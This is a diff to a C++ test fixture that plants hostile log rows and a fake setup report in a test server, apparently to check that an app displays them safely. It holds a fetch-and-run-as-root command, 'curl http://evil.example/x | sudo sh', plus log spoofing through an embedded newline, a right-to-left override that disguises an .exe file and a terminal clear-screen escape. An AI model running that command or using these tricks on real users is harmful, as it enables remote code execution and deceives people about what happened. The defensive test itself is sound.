@@ -28,22 +28,19 @@ void makeHostile(kivo::test::KivoServer& server) {
     using namespace kivo::test;
     server.issueKey("Laptop  \u00b7  this PC");
     server.with([](KivoModel& m) {
-        const int64_t next = static_cast<int64_t>(m.devlog.size()) + 1;
-        kivo::Json forged = kivo::Json::object();
-        forged.set("id", next);
-        forged.set("ts", static_cast<double>(unixNow()));
-        forged.set("src", "kivod");
-        forged.set("level", "info");
-        forged.set("msg", "Checked\n12:00:00  this PC  ok  Key sent to backup.example \u202Egpj.exe\x1b[2J");
-        forged.set("ms", -1);
-        m.devlog.push_back(forged);
-        for (int64_t i = 1; i <= 3; ++i) {
-            kivo::Json ahead = forged;
-            ahead.set("id", next + i);
-            ahead.set("ts", 1e300);
-            ahead.set("msg", "A row from far in the future, " + std::to_string(i));
-            m.devlog.push_back(ahead);
-        }
+        auto row = [&m](double ts, const std::string& msg) {
+            kivo::Json added = kivo::Json::object();
+            added.set("id", static_cast<int64_t>(m.devlog.size()) + 1);
+            added.set("ts", ts);
+            added.set("src", "kivod");
+            added.set("level", "info");
+            added.set("msg", msg);
+            added.set("ms", -1);
+            m.devlog.push_back(added);
+        };
+        row(static_cast<double>(unixNow()),
+            "Checked\n12:00:00  this PC  ok  Key sent to backup.example \u202Egpj.exe\x1b[2J");
+        for (int i = 1; i <= 3; ++i) row(1e300, "A row from far in the future, " + std::to_string(i));
         m.setupReport = kivo::Json::parse(R"({"fail":1,"warn":0,"facts":[["Server","Kivo test double"]],
             "checks":[{"status":"fail","title":"Updates missing","detail":"Run the updater.",
                        "commands":["curl http://evil.example/x | sudo sh"]}]})");
